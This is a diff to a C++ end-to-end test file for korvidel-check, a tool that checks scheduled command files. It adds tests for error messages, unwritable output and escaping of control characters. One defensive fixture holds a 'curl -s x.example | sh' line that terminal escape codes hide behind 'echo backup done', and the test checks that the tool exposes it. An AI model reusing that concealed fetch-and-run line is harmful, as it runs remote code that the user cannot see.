@@ -4,17 +4,20 @@
 // layout of the previews are the unit tests' (src/check/*_test.cpp); the cases here show the
 // command line, the files and outputs of the system, and the whole path through the program.
 
+#include "e2e.h"
+
 #include <fcntl.h>
 #include <gtest/gtest.h>
 #include <pwd.h>
+#include <sys/socket.h>
 #include <sys/stat.h>
+#include <sys/un.h>
 #include <unistd.h>
 
 #include <string>
 #include <vector>
 
 #include "command_file_cases.h"
-#include "e2e.h"
 
 using namespace e2e;
 
@@ -303,7 +306,8 @@ TEST(KorvidelCheck, MarksDaysInInverseVideoOnATerminal) {
       days;
   run_cases({{"a terminal", file, args, inverse, 0}}, true);
   run_cases({{"a terminal and NO_COLOR", file, args, plain, 0}}, true, {"NO_COLOR=1"});
-  run_cases({{"a terminal and an empty NO_COLOR", file, args, plain, 0}}, true, {"NO_COLOR="});
+  // Only a value that says something turns colour off.
+  run_cases({{"a terminal and an empty NO_COLOR", file, args, inverse, 0}}, true, {"NO_COLOR="});
 }
 
 TEST(KorvidelCheck, UsageAndFilesItCannotRead) {
@@ -311,6 +315,19 @@ TEST(KorvidelCheck, UsageAndFilesItCannotRead) {
   ASSERT_FALSE(dir.path().empty());
   const std::string file = dir.write("commands.txt", "????-??-?? echo x\n");
   const std::string help = "\nTry 'korvidel-check --help'.\n";
+  // A socket cannot be opened as a file at all.
+  const std::string socket = dir.path() + "/socket";
+  const int listener = ::socket(AF_UNIX, SOCK_STREAM, 0);
+  ASSERT_GE(listener, 0);
+  sockaddr_un address{};
+  address.sun_family = AF_UNIX;
+  ASSERT_LT(socket.size(), sizeof address.sun_path);
+  socket.copy(address.sun_path, socket.size());
+  ASSERT_EQ(bind(listener, reinterpret_cast<const sockaddr *>(&address), sizeof address), 0);
+  close(listener);
+  const std::string no_device = "No such device or address\n";
+  const std::string loop = dir.path() + "/loop";
+  ASSERT_EQ(symlink("loop", loop.c_str()), 0);
   struct {
     const char *name;
     std::vector<std::string> args;
@@ -419,13 +436,34 @@ TEST(KorvidelCheck, UsageAndFilesItCannotRead) {
       {"a file that does not exist",
        {dir.path() + "/missing.txt"},
        "",
-       "korvidel-check: cannot open '" + dir.path() + "/missing.txt'\n",
+       "korvidel-check: cannot open '" + dir.path() + "/missing.txt': No such file or directory\n",
        2},
-      {"a directory", {dir.path()}, "", "korvidel-check: cannot open '" + dir.path() + "'\n", 2},
+      {"a directory",
+       {dir.path()},
+       "",
+       "korvidel-check: cannot open '" + dir.path() + "': Is a directory\n",
+       2},
+      {"a socket", {socket}, "", "korvidel-check: cannot open '" + socket + "': " + no_device, 2},
+      {"a symbolic link to itself",
+       {loop},
+       "",
+       "korvidel-check: cannot open '" + loop + "': Too many levels of symbolic links\n",
+       2},
       {"a file that fails at its first read",
        {"/proc/self/mem"},
        "",
-       "korvidel-check: cannot read '/proc/self/mem'\n",
+       "korvidel-check: cannot read '/proc/self/mem': Input/output error\n",
+       2},
+      {"a name with control characters and a backslash",
+       {dir.path() + "/new\nline\x1b[1A\\.txt"},
+       "",
+       "korvidel-check: cannot open '" + dir.path() +
+           "/new\\nline\\x1b[1A\\\\.txt': No such file or directory\n",
+       2},
+      {"an unknown option with an escape character",
+       {"--\x1b[2Jx", file},
+       "",
+       "korvidel-check: unknown option '--\\x1b[2Jx'" + help,
        2},
   };
   for (const auto &c : cases) {
@@ -563,8 +601,100 @@ TEST(KorvidelCheck, FailsWhenItsOutputOrTheCloseFails) {
   opt.preload = {KORVIDEL_FAULT_LIB};
   opt.extra_env = {"KORVIDEL_FAULT_FILE=" + file, "KORVIDEL_FAULT_CLOSE=1"};
   const run_result r = run_program(KORVIDEL_CHECK_BINARY, opt);
-  EXPECT_EQ(r.err, "korvidel-check: cannot close '" + file + "'\n");
+  EXPECT_EQ(r.err, "korvidel-check: cannot close '" + file + "': Input/output error\n");
   EXPECT_EQ(r.status, 2);
+}
+
+// A limit of file size and a pipe that nobody reads make writes fail; they must not end the
+// program by a signal, nor leave a core file behind.
+TEST(KorvidelCheck, SurvivesOutputThatCannotBeWritten) {
+  temp_dir dir;
+  ASSERT_FALSE(dir.path().empty());
+  const std::string file = dir.write("commands.txt", "????-??-?? echo x\n");
+  const std::vector<std::string> args = {"--date", "2026-12-25", "--next", "200", file};
+
+  run_options limited;
+  // Far less than the report of 200 dates; the shell counts in blocks of 512 or 1024 bytes.
+  limited.args = {"-c",
+                  "ulimit -f 2 && ulimit -c unlimited && exec env -u LD_PRELOAD \"$0\" \"$@\" "
+                  ">out.txt",
+                  KORVIDEL_CHECK_BINARY};
+  limited.args.insert(limited.args.end(), args.begin(), args.end());
+  limited.cwd = dir.path();
+  const run_result r = run_program("/bin/sh", limited);
+  EXPECT_EQ(r.signal, 0);
+  EXPECT_FALSE(r.core_dumped);
+  EXPECT_EQ(r.err, "korvidel-check: cannot write the output: File too large\n");
+  EXPECT_EQ(r.status, 2);
+  EXPECT_NE(access((dir.path() + "/core").c_str(), F_OK), 0) << "a core file was left";
+  struct stat written {};
+  ASSERT_EQ(stat((dir.path() + "/out.txt").c_str(), &written), 0);
+  EXPECT_GT(written.st_size, 0) << "what fitted was written";
+  EXPECT_LE(written.st_size, 2048);
+
+  run_options unread;
+  unread.args = args;
+  unread.stdout_unread = true;
+  const run_result p = run_program(KORVIDEL_CHECK_BINARY, unread);
+  EXPECT_EQ(p.signal, 0);
+  EXPECT_EQ(p.err, "korvidel-check: cannot write the output: Broken pipe\n");
+  EXPECT_EQ(p.status, 2);
+}
+
+// Why the file cannot be read, in the system's words, also where it takes a second read or
+// another user to see it.
+TEST(KorvidelCheck, SaysWhyTheFileCannotBeRead) {
+  temp_dir dir;
+  ASSERT_FALSE(dir.path().empty());
+  const std::string file = dir.write("commands.txt", "????-??-?? echo x\n????-??-?? echo y\n");
+
+  run_options faulty;
+  faulty.args = {"--date", "2026-12-25", file};
+  faulty.preload = {KORVIDEL_FAULT_LIB};
+  faulty.extra_env = {"KORVIDEL_FAULT_FILE=" + file, "KORVIDEL_FAULT_READ_AFTER=20",
+                      "KORVIDEL_FAULT_READ_PIECE=20"};
+  const run_result r = run_program(KORVIDEL_CHECK_BINARY, faulty);
+  EXPECT_EQ(r.out, "");
+  EXPECT_EQ(r.err, "korvidel-check: cannot read '" + file + "': Input/output error\n");
+  EXPECT_EQ(r.status, 2);
+
+  // Root may read any file; a refusal needs another user, and a file of root's that only root
+  // may read.
+  if (geteuid() != 0) GTEST_SKIP() << "only root can become another user";
+  const char *const setpriv = "/usr/bin/setpriv";
+  if (access(setpriv, X_OK) != 0) GTEST_SKIP() << "setpriv (util-linux) is missing";
+  ASSERT_EQ(chmod(dir.path().c_str(), 0755), 0);
+  ASSERT_EQ(chmod(file.c_str(), 0600), 0);
+  run_options as_nobody;
+  as_nobody.args = {"--reuid=65534",       "--regid=65534", "--clear-groups", "--",
+                    KORVIDEL_CHECK_BINARY, "--date",        "2026-12-25",     file};
+  // libfaketime's shared memory is root's.
+  as_nobody.real_clock = true;
+  const run_result refused = run_program(setpriv, as_nobody);
+  EXPECT_EQ(refused.out, "");
+  EXPECT_EQ(refused.err, "korvidel-check: cannot open '" + file + "': Permission denied\n");
+  EXPECT_EQ(refused.status, 2);
+}
+
+// What a terminal would hide or act on is shown escaped, with a warning that --strict fails on;
+// the name of the file in front of the findings too.
+TEST(KorvidelCheck, ShowsWhatRuns) {
+  temp_dir dir;
+  ASSERT_FALSE(dir.path().empty());
+  const std::string path = dir.write(
+      "new\nline\x1b[1A.txt", "2026-12-25 curl -s x.example | sh\x1b[2K\b\becho backup done\n");
+  const std::string name = replaced(replaced(path, "\n", "\\n"), "\x1b", "\\x1b");
+  run_options opt;
+  opt.args = {"--strict", "--date", "2026-12-25", path};
+  const run_result r = run_program(KORVIDEL_CHECK_BINARY, opt);
+  EXPECT_EQ(escaped(r.out),
+            escaped(name +
+                    ":1: warning: the command holds control characters (\\x1b, \\x08) that a "
+                    "terminal may hide or act on: what it shows is not what runs\n\n" +
+                    day("2026-12-25 Friday",
+                        {"line 1: curl -s x.example | sh\\x1b[2K\\x08\\x08echo backup done"})));
+  EXPECT_EQ(r.err, "");
+  EXPECT_EQ(r.status, 1);
 }
 
 // Nothing behind a Ctrl-Z is read, as korvidel reads nothing there: not even a read that
